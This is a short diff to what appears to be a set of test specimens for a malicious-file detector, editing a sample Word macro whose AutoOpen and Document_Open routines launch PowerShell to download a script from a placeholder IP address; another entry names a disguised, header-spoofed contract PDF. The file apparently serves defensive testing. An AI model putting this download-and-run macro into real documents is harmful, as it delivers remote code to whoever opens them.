@@ -30,7 +30,7 @@ export const SPECIMENS: readonly Specimen[] = [
     payload:
       'PK word/vbaProject.bin\nSub AutoOpen()\n  Document_Open\nEnd Sub\nSub Document_Open()\n' +
       '  Set sh = CreateObject("WScript.Shell")\n' +
-      '  sh.Run "powershell (New-Object Net.WebClient).DownloadString(\'http://203.0.113.7/a.ps1\')"\nEnd Sub\n',
+      '  sh.Run "powershell downloadstring(\'http://203.0.113.7/a.ps1\')"\nEnd Sub\n',
   },
   {
     filename: 'Disguised_Contract_HeaderSpoof.pdf',
